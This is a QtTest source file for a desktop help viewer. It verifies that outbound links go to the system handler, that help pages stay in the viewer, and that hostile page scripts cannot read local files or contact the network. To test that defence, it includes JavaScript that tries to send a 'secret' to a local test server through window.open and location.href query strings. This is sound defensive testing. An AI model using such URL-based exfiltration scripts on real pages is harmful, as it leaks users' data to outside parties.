// Links in the viewer's window (QtTest, under Xvfb): links out of the help
// go to the desktop's handler (a handler of this test), help pages stay in
// the pane, and a hostile help page can neither read local files nor send
// out what it put into a link.
#include "browser/helpwebpage.h"
#include "ui/helpwindow.h"

#include <QDesktopServices>
#include <QFile>
#include <QImage>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QWebEngineHistory>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineView>
#include <QtTest>

#include "ui/tests/windowtesthelpers.h"

#include <memory>

using Vaskhelp::HelpWebPage;
using Vaskhelp::HelpWindow;

using WindowTest::kDeadline;
using WindowTest::writeBytes;

namespace {}  // namespace

// Takes the URLs the desktop would open.
class FakeDesktop : public QObject {
  Q_OBJECT

 public:
  QList<QUrl> opened;

 public slots:
  void open(const QUrl& url) { opened.append(url); }
};

class HelpLinksTest : public QObject {
  Q_OBJECT

 private:
  std::unique_ptr<QTemporaryDir> dir_;
  std::unique_ptr<HelpWindow> form_;
  FakeDesktop desktop_;
  QTcpServer server_;
  int connections_ = 0;

  QString helpDir() const { return dir_->filePath(QStringLiteral("helphtm")); }
  QWebEngineView* browser() const { return form_->findChild<QWebEngineView*>(QStringLiteral("WebBrowser1")); }
  HelpWebPage* page() const { return qobject_cast<HelpWebPage*>(browser()->page()); }

  // Runs a script as the page's own scripts run and waits for its answer.
  QVariant pageJs(const QString& script) {
    return WindowTest::runScript(browser(), script, QWebEngineScript::MainWorld);
  }
  QString result(const char* name) {
    return pageJs(QStringLiteral("String(results.%1)").arg(QLatin1String(name))).toString();
  }
  QUrl helpUrl(const QString& name) const { return QUrl::fromLocalFile(helpDir() + "/" + name); }
  // Waits until the first help page is shown and its script has run.
  void waitForFirstPage() {
    QTRY_COMPARE_WITH_TIMEOUT(browser()->url().adjusted(QUrl::RemoveFragment), helpUrl("vaskhelp.htm"),
                              kDeadline);
    QTRY_COMPARE_WITH_TIMEOUT(result("ready"), QStringLiteral("true"), kDeadline);
  }
  bool showsHelpPage() const { return page()->helpFolder().contains(browser()->url()); }

  // Clicks a link of the page as a reader does, with the mouse.
  void clickLink(const QString& id) {
    const QVariant box = pageJs(QStringLiteral("(function () { var e = document.getElementById('%1');"
                                               " e.scrollIntoView(); var r = e.getBoundingClientRect();"
                                               " return [r.left + 3, r.top + r.height / 2]; })()")
                                    .arg(id));
    const QVariantList xy = box.toList();
    QVERIFY2(xy.size() == 2, qPrintable(id));
    const QPoint at(int(xy[0].toDouble()), int(xy[1].toDouble()));
    QWidget* target = browser()->focusProxy();
    QVERIFY(target);
    QTest::mouseMove(target, at);
    QTest::mouseClick(target, Qt::LeftButton, Qt::NoModifier, at);
  }

 private slots:
  void initTestCase() {
    for (const char* scheme : {"http", "https", "ftp", "mailto", "file"})
      QDesktopServices::setUrlHandler(QLatin1String(scheme), &desktop_, "open");
    QVERIFY(server_.listen(QHostAddress::LocalHost));
    connect(&server_, &QTcpServer::newConnection, this, [this] {
      while (QTcpSocket* socket = server_.nextPendingConnection()) {
        ++connections_;
        socket->close();
      }
    });
  }

  void init() {
    desktop_.opened.clear();
    connections_ = 0;
    dir_ = std::make_unique<QTemporaryDir>();
    QVERIFY(dir_->isValid());
    QDir().mkpath(helpDir());
    // The help page: links out and in, an image of the help, and a script
    // that tries to read local files and the network and rewrites two links
    // with what it has.
    QFile fixture(QStringLiteral(VIEWER_FIXTURE "/links/vaskhelp.htm"));
    QVERIFY(fixture.open(QIODevice::ReadOnly));
    QByteArray page = fixture.readAll();
    page.replace("PORT", QByteArray::number(server_.serverPort()));
    writeBytes(helpDir() + "/vaskhelp.htm", page);
    writeBytes(helpDir() + "/other.htm",
               "<html><body><p>other page</p><p style=\"height:2000px\"></p>"
               "<h2><a name=\"Part\">Part</a></h2></body></html>");
    writeBytes(helpDir() + "/vaskhelp.idx", "Intro\r\n");
    writeBytes(dir_->filePath(QStringLiteral("outside.txt")), "outside the help\n");
    QImage picture(8, 8, QImage::Format_RGB32);
    picture.fill(Qt::blue);
    QVERIFY(picture.save(helpDir() + "/pic.png"));
    const QString controlFile = dir_->filePath(QStringLiteral("form.ini"));
    writeBytes(controlFile, "[options]\r\nhelpdir=" + helpDir().toLocal8Bit() + "/\r\n");
    form_ = std::make_unique<HelpWindow>(QStringLiteral("Links Test"), controlFile);
    form_->start();
    form_->resize(900, 700);
    form_->show();
    QVERIFY(QTest::qWaitForWindowExposed(form_.get()));
    waitForFirstPage();
  }
  void cleanup() {
    form_.reset();
    dir_.reset();
  }
  void cleanupTestCase() {
    for (const char* scheme : {"http", "https", "ftp", "mailto", "file"})
      QDesktopServices::unsetUrlHandler(QLatin1String(scheme));
  }

  void linksOutGoToTheDesktop_data() {
    QTest::addColumn<QString>("id");
    QTest::addColumn<QUrl>("expected");
    QTest::newRow("https") << "web" << QUrl("https://example.org/page?x=1&y=2");
    QTest::newRow("http") << "plainweb" << QUrl("http://example.org/");
    QTest::newRow("mailto") << "mail" << QUrl("mailto:help@example.org");
    QTest::newRow("ftp") << "ftp" << QUrl("ftp://ftp.example.org/pub/");
    QTest::newRow("file outside") << "outfile" << QUrl();  // the file beside the help folder
    QTest::newRow("new window") << "blankweb" << QUrl("https://example.org/blank");
  }
  void linksOutGoToTheDesktop() {
    QFETCH(QString, id);
    QFETCH(QUrl, expected);
    if (expected.isEmpty()) expected = QUrl::fromLocalFile(dir_->filePath(QStringLiteral("outside.txt")));
    clickLink(id);
    QTRY_COMPARE_WITH_TIMEOUT(desktop_.opened.size(), 1, kDeadline);
    QCOMPARE(desktop_.opened.first(), expected);
    // The pane keeps the help.
    QTest::qWait(300);
    QCOMPARE(browser()->url().adjusted(QUrl::RemoveFragment), helpUrl("vaskhelp.htm"));
    QCOMPARE(desktop_.opened.size(), 1);
  }

  // A script of the page that goes to one of the page's own links out
  // (location.href) opens it as a click does; the pane keeps the help. (A
  // mailto: link the engine itself opens only for a click.)
  void scriptGoingToALinkOfThePage_data() {
    QTest::addColumn<QString>("id");
    QTest::addColumn<QUrl>("expected");
    QTest::newRow("https") << "web" << QUrl("https://example.org/page?x=1&y=2");
    QTest::newRow("http") << "plainweb" << QUrl("http://example.org/");
    QTest::newRow("file outside") << "outfile" << QUrl();
  }
  void scriptGoingToALinkOfThePage() {
    QFETCH(QString, id);
    QFETCH(QUrl, expected);
    if (expected.isEmpty()) expected = QUrl::fromLocalFile(dir_->filePath(QStringLiteral("outside.txt")));
    pageJs(QStringLiteral("location.href = document.getElementById('%1').href").arg(id));
    QTRY_COMPARE_WITH_TIMEOUT(desktop_.opened.size(), 1, kDeadline);
    QCOMPARE(desktop_.opened.first(), expected);
    QTest::qWait(300);
    QVERIFY(showsHelpPage());
    QCOMPARE(desktop_.opened.size(), 1);
  }

  void helpPagesStayInTheViewer() {
    clickLink(QStringLiteral("other"));
    QTRY_COMPARE_WITH_TIMEOUT(browser()->history()->currentItem().url(),
                              QUrl(helpUrl("other.htm").toString() + "#Part"), kDeadline);
    browser()->back();
    waitForFirstPage();
    // A help page asked for in a window of its own is shown here.
    clickLink(QStringLiteral("blankhelp"));
    QTRY_COMPARE_WITH_TIMEOUT(browser()->history()->currentItem().url(), helpUrl("other.htm"), kDeadline);
    browser()->back();
    waitForFirstPage();
    pageJs(QStringLiteral("window.open('other.htm#Part')"));
    QTRY_COMPARE_WITH_TIMEOUT(browser()->url(), QUrl(helpUrl("other.htm").toString() + "#Part"), kDeadline);
    QVERIFY(desktop_.opened.isEmpty());
  }

  void helpPagesLoadTheirOwnFiles() {
    QTRY_COMPARE_WITH_TIMEOUT(pageJs(QStringLiteral("document.getElementById('pic').naturalWidth")).toInt(),
                              8, kDeadline);
  }

  void pageScriptsReadNoLocalFileAndReachNoNetwork() {
    QTRY_VERIFY_WITH_TIMEOUT(
        result("fetch") != QLatin1String("undefined") && result("net") != QLatin1String("undefined"),
        kDeadline);
    QCOMPARE(result("xhr"), QStringLiteral("failed"));
    QCOMPARE(result("fetch"), QStringLiteral("failed"));
    QCOMPARE(result("net"), QStringLiteral("failed"));
    // The frame of a file outside the help shows nothing the page can read:
    // it never loads, or its reading fails.
    QTest::qWait(500);
    bool read = false;
    result("frame").toInt(&read);
    QVERIFY2(!read, qPrintable(result("frame")));
    QVERIFY(showsHelpPage());
    QCOMPARE(connections_, 0);
  }

  void linksAScriptRewroteGoNowhere() {
    QVERIFY(pageJs(QStringLiteral("document.getElementById('rewritten').href")).toString().contains("exfil"));
    QSignalSpy refused(page(), &HelpWebPage::outsideLinkRefused);
    for (const char* id : {"rewritten", "mailrewritten"}) clickLink(QLatin1String(id));
    QTRY_COMPARE_WITH_TIMEOUT(refused.size(), 2, kDeadline);
    // Opened by a script with no click, neither a link of the page nor one
    // out of it leaves.
    pageJs(
        QStringLiteral(
            "window.open('https://example.org/plain'); window.open('http://127.0.0.1:%1/open?d=' + secret);"
            " location.href = 'http://127.0.0.1:%1/location?d=' + secret;")
            .arg(server_.serverPort()));
    QTRY_VERIFY_WITH_TIMEOUT(refused.size() >= 5, kDeadline);
    QTest::qWait(500);
    QVERIFY2(desktop_.opened.isEmpty(), qPrintable(desktop_.opened.value(0).toString()));
    QCOMPARE(connections_, 0);
    QVERIFY(showsHelpPage());
  }
};

QTEST_MAIN(HelpLinksTest)
#include "helplinks_test.moc"
